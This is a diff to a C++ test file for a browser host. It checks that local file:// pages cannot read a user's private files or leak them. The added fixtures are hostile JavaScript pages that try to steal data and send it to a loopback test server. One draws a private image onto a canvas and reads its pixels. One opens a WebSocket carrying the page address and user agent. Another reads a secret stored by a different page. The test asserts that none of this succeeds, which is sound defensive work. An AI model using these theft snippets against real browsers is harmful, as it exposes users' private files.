@@ -1,12 +1,15 @@
 // A local page in the host program, as a user opens a search result's
 // file address: KytoBrowserHost --no-bands file:///.../page.html under a
 // virtual X server. A page written to steal (it reads another file of the
-// user, a 0600 one, by XMLHttpRequest, fetch or a frame, then sends what it
-// read away in an address of a loopback server) reads nothing and sends
-// nothing: the secret's text is in no window address or title of the
-// host's state, and the server's log holds no request of the page's. What
-// pages do honestly goes on: a local page loads, a local page leads to
-// another local page, and a site's page leads to another page of the site.
+// user, a 0600 one, by XMLHttpRequest, fetch, a frame or a canvas, then
+// sends what it read away in an address of a loopback server) reads
+// nothing and sends nothing: the secret's text is in no window address or
+// title of the host's state, and the server's log holds no request of the
+// page's. A local page shows its own style sheet and images, and neither
+// its WebSocket nor the storage another local page left reaches anything.
+// What pages do honestly goes on: a local page loads, a local page leads
+// to another local page, and a site's page leads to another page of the
+// site.
 
 #include "HostProgram.h"
 #include "SiteServer.h"
@@ -52,6 +55,15 @@ protected:
         m_SecretPath = m_Folder.File("home/secret.txt");
         Vorsk::Testing::WriteFile(m_SecretPath, m_Secret + "\n");
         ::chmod(m_SecretPath.c_str(), 0600);
+        // An image of the user's (8 by 8, the colour 1,2,3), as secret.
+        static const char PICTURE[] =
+            "\x89\x50\x4e\x47\x0d\x0a\x1a\x0a\x00\x00\x00\x0d\x49\x48\x44\x52\x00\x00\x00\x08\x00\x00\x00"
+            "\x08\x08\x02\x00\x00\x00\x4b\x6d\x29\xdc\x00\x00\x00\x11\x49\x44\x41\x54\x78\xda\x63\x60\x64"
+            "\x62\xc6\x8a\x18\x86\x96\x04\x00\x96\x48\x01\x81\x0e\x42\xd0\x46\x00\x00\x00\x00\x49\x45\x4e"
+            "\x44\xae\x42\x60\x82";
+        m_PicturePath = m_Folder.File("home/picture.png");
+        Vorsk::Testing::WriteFile(m_PicturePath, std::string(PICTURE, sizeof PICTURE - 1));
+        ::chmod(m_PicturePath.c_str(), 0600);
 
         std::filesystem::create_directories(m_Folder.File("site"));
         std::filesystem::create_directories(m_Folder.File("docs"));
@@ -78,6 +90,7 @@ protected:
         Vorsk::Testing::WriteFile(
             path, "<html><head><title>Notes</title><script>\n"
                   "var SECRET = '" + FileAddress(m_SecretPath) + "';\n"
+                  "var PICTURE = '" + FileAddress(m_PicturePath) + "';\n"
                   "function away(text) {\n"
                   "    document.title = 'tried ' + text;\n"
                   "    location.href = '" + m_Base + "/nav?d=' + encodeURIComponent(text);\n"
@@ -95,6 +108,7 @@ protected:
     std::unique_ptr<HostTesting::SiteServer> m_Server;
     std::string m_Secret;
     std::string m_SecretPath;
+    std::string m_PicturePath;
     std::string m_Log;
     std::string m_Base;
 };
@@ -130,6 +144,19 @@ TEST_F(LocalPage, ReadsNoOtherFileAndSendsNothingAway)
                        "};\n"
                        "frame.src = SECRET;\n"
                        "</script>\n"},
+        {"canvas.html", "<script>\n"
+                        "var picture = new Image();\n"
+                        "picture.onload = function () {\n"
+                        "    var canvas = document.createElement('canvas');\n"
+                        "    canvas.width = 8; canvas.height = 8;\n"
+                        "    var context = canvas.getContext('2d');\n"
+                        "    context.drawImage(picture, 0, 0);\n"
+                        "    try { var d = context.getImageData(0, 0, 1, 1).data; away('pixel ' + d[0] + d[1] + d[2]); }\n"
+                        "    catch (e) { away('unread ' + e.name); }\n"
+                        "};\n"
+                        "picture.onerror = function () { away('unread picture'); };\n"
+                        "picture.src = PICTURE;\n"
+                        "</script>\n"},
     };
     for (const StealingCase& page : cases) {
         SCOPED_TRACE(page.name);
@@ -157,6 +184,79 @@ TEST_F(LocalPage, ReadsNoOtherFileAndSendsNothingAway)
         EXPECT_EQ(log.find("/nav"), std::string::npos) << log;
         std::cout << page.name << ": " << host.Keep(std::string("local-page-") + page.name) << std::endl;
     }
+}
+
+// A local page shows its own style sheet and images, whatever folder they
+// are in; its WebSocket to the test's server reaches nothing; and what one
+// local page stores another does not read.
+TEST_F(LocalPage, ShowsItsOwnLookAndKeepsAndSendsNothing)
+{
+    const std::string socket = "ws://127.0.0.1:" + std::to_string(m_Server->Port()) + "/ws?d=";
+    std::filesystem::create_directories(m_Folder.File("docs/look"));
+    std::filesystem::create_directories(m_Folder.File("docs/pictures"));
+    Vorsk::Testing::WriteFile(m_Folder.File("docs/look/look.css"), "body { background: #ff0000; }\n"
+                                                                   "p { font-size: 32px; color: #ffffff; }\n");
+    Vorsk::Testing::WriteFile(m_Folder.File("docs/pictures/square.svg"),
+                              "<svg xmlns='http://www.w3.org/2000/svg' width='120' height='80'>"
+                              "<rect width='120' height='80' fill='#0000ff'/></svg>");
+    const std::string page = m_Folder.File("docs/look/page.html");
+    Vorsk::Testing::WriteFile(
+        page, "<!DOCTYPE html><html><head><title>Look</title><link rel='stylesheet' href='look.css'></head>\n"
+              "<body><p>A page with a look of its own.</p><img id='square' src='../pictures/square.svg'>\n"
+              "<script>\n"
+              "var socket = 'not tried';\n"
+              "function show() {\n"
+              "    document.title = 'look ' + getComputedStyle(document.body).backgroundColor + ' ' +\n"
+              "        document.getElementById('square').naturalWidth + ' ' + socket;\n"
+              "}\n"
+              "try {\n"
+              "    var ws = new WebSocket('" + socket + "' + encodeURIComponent(location.href + navigator.userAgent));\n"
+              "    ws.onopen = function () { socket = 'open'; show(); };\n"
+              "    ws.onerror = function () { socket = 'closed'; show(); };\n"
+              "} catch (e) { socket = 'closed ' + e.name; }\n"
+              "window.onload = show;\n"
+              "</script></body></html>\n");
+    {
+        HostTesting::HostProgram host(KYTO_BROWSER_HOST, m_Folder.File("state-look"), {"--no-bands", FileAddress(page)});
+        ASSERT_TRUE(host.Running());
+        const QJsonObject state = host.WaitFor([](const QJsonObject& s) {
+            const QString title = FirstWindow(s).value("pageTitle").toString();
+            return title.startsWith("look") && title.endsWith("closed") && !FirstWindow(s).value("loading").toBool();
+        });
+        EXPECT_EQ(FirstWindow(state).value("pageTitle").toString().toStdString(), "look rgb(255, 0, 0) 120 closed");
+        std::cout << "own look: " << host.Keep("local-page-own-look") << std::endl;
+    }
+
+    // One page stores, and leads to another that reads and sends.
+    std::filesystem::create_directories(m_Folder.File("docs/sub"));
+    Vorsk::Testing::WriteFile(m_Folder.File("docs/store.html"),
+                              "<html><head><title>Store</title></head><body><script>\n"
+                              "try { localStorage.setItem('k', 'STORED-" + m_Secret + "'); } catch (e) {}\n"
+                              "try { sessionStorage.setItem('k', 'STORED-" + m_Secret + "'); } catch (e) {}\n"
+                              "location.href = 'sub/read.html';\n"
+                              "</script></body></html>\n");
+    Vorsk::Testing::WriteFile(m_Folder.File("docs/sub/read.html"),
+                              "<html><head><title>Read</title></head><body><script>\n"
+                              "function read(storage) {\n"
+                              "    try { return String(window[storage].getItem('k')); } catch (e) { return e.name; }\n"
+                              "}\n"
+                              "var text = read('localStorage') + ' ' + read('sessionStorage');\n"
+                              "document.title = 'read ' + text;\n"
+                              "try { new WebSocket('" + socket + "' + encodeURIComponent(text)); } catch (e) {}\n"
+                              "</script></body></html>\n");
+    HostTesting::HostProgram host(KYTO_BROWSER_HOST, m_Folder.File("state-storage"),
+                                  {"--no-bands", FileAddress(m_Folder.File("docs/store.html"))});
+    ASSERT_TRUE(host.Running());
+    const QJsonObject state = host.WaitFor([](const QJsonObject& s) {
+        return FirstWindow(s).value("pageTitle").toString().startsWith("read") && !FirstWindow(s).value("loading").toBool();
+    });
+    const std::string title = FirstWindow(state).value("pageTitle").toString().toStdString();
+    EXPECT_EQ(title.find(m_Secret), std::string::npos) << title;
+    EXPECT_EQ(FirstWindow(state).value("url").toString().toStdString(), FileAddress(m_Folder.File("docs/sub/read.html")));
+    // The server heard from neither page.
+    const std::string log = Log();
+    EXPECT_EQ(log.find("/ws"), std::string::npos) << log;
+    EXPECT_EQ(log.find(m_Secret), std::string::npos) << log;
 }
 
 TEST_F(LocalPage, HonestPagesGoOn)
